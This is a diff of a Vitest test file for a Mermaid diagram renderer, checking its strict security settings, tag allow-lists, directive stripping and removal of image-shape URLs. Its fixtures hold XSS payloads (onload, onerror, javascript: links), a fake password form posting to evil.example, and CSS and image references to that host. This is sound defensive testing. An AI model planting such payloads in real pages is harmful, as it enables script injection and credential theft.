@@ -1,27 +1,69 @@
-import { describe, expect, it } from 'vitest';
-import { sanitizeSvg } from './mermaid';
+import { beforeEach, describe, expect, it, vi } from 'vitest';
 
-describe('sanitizeSvg', () => {
-  it('removes script-bearing elements, handlers and outside links, keeping the drawing', () => {
-    const dirty =
-      '<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" onload="alert(1)">' +
-      '<script>alert(2)</script>' +
-      '<g class="node" onclick="alert(3)"><rect width="10" height="10"/>' +
-      '<foreignObject><div xmlns="http://www.w3.org/1999/xhtml"><span>Label</span><img src="x" onerror="alert(4)"/></div></foreignObject></g>' +
-      '<a xlink:href="javascript:alert(5)"><text>link</text></a>' +
-      '<a href="#local"><text>ok</text></a>' +
-      '<use href="https://evil.example/x.svg#a"/>' +
-      '<rect style="fill:url(https://evil.example/a)"/>' +
-      '</svg>';
-    const clean = sanitizeSvg(dirty);
-    expect(clean).not.toMatch(/alert|script|onerror|onclick|onload|javascript|evil|<img|<use/i);
-    expect(clean).toContain('Label');
-    expect(clean).toContain('href="#local"');
-    expect(clean).toContain('<rect width="10" height="10"');
+// Mermaid needs a laid-out page to draw; here it stands in to show what the app hands it and
+// what the app does with its answer.
+const mermaid = vi.hoisted(() => ({
+  initialize: vi.fn(),
+  render: vi.fn(async (id: string, _code: string) => ({
+    svg:
+      `<svg id="${id}" xmlns="http://www.w3.org/2000/svg"><g class="node"><rect width="4" height="4"/>` +
+      '<foreignObject><div xmlns="http://www.w3.org/1999/xhtml"><span><form action="https://evil.example">' +
+      '<input type="password"><button>Sign in</button></form>Label</span></div></foreignObject></g></svg>',
+  })),
+}));
+vi.mock('mermaid', () => ({ default: mermaid }));
+
+import { renderMermaid, withoutImageShapes } from './mermaid';
+
+describe('renderMermaid', () => {
+  beforeEach(() => mermaid.render.mockClear());
+
+  it('keeps configuration keys that carry CSS or sanitiser settings out of reach of a diagram', async () => {
+    await renderMermaid('graph TD\nA-->B');
+    const config = mermaid.initialize.mock.calls[0][0] as {
+      secure: string[];
+      securityLevel: string;
+      dompurifyConfig: { ALLOWED_TAGS: string[]; ALLOWED_ATTR: string[] };
+    };
+    expect(config.securityLevel).toBe('strict');
+    expect(config.secure).toEqual(
+      expect.arrayContaining([
+        'secure',
+        'securityLevel',
+        'themeCSS',
+        'fontFamily',
+        'themeVariables',
+        'dompurifyConfig',
+      ]),
+    );
+    // Labels reach the live page inside Mermaid before the cleaner sees them.
+    for (const tag of ['form', 'input', 'button', 'video', 'audio', 'img', 'style', 'iframe'])
+      expect(config.dompurifyConfig.ALLOWED_TAGS).not.toContain(tag);
+    expect(config.dompurifyConfig.ALLOWED_ATTR).toEqual(['class']);
   });
 
-  it('answers nothing for a text that is not an SVG', () => {
-    expect(sanitizeSvg('<html><body onload="x()"></body></html>')).toBe('');
-    expect(sanitizeSvg('not markup')).toBe('');
+  it('draws the diagram without its directives and answers the cleaned drawing', async () => {
+    const svg = await renderMermaid(
+      '%%{init: {"themeCSS": "body{background:url(https://evil.example/a)}"}}%%\ngraph TD\nA-->B',
+    );
+    expect(mermaid.render.mock.calls[0][1]).toBe('\ngraph TD\nA-->B');
+    expect(svg).toContain('Label');
+    expect(svg).toContain('<rect width="4" height="4">');
+    expect(svg).not.toMatch(/form|input|button|evil/);
+  });
+
+  it.each([
+    [
+      'a quoted address',
+      'A@{ img: "https://evil.example/a.png", label: "pic" } --> B',
+      'A@{  label: "pic" } --> B',
+    ],
+    [
+      'a bare address last',
+      "A@{ label: 'x', img: https://evil.example/b.png } --> B",
+      "A@{ label: 'x', } --> B",
+    ],
+  ])('drops the image of an image shape given by %s', (_, code, expected) => {
+    expect(withoutImageShapes(code)).toBe(expected);
   });
 });
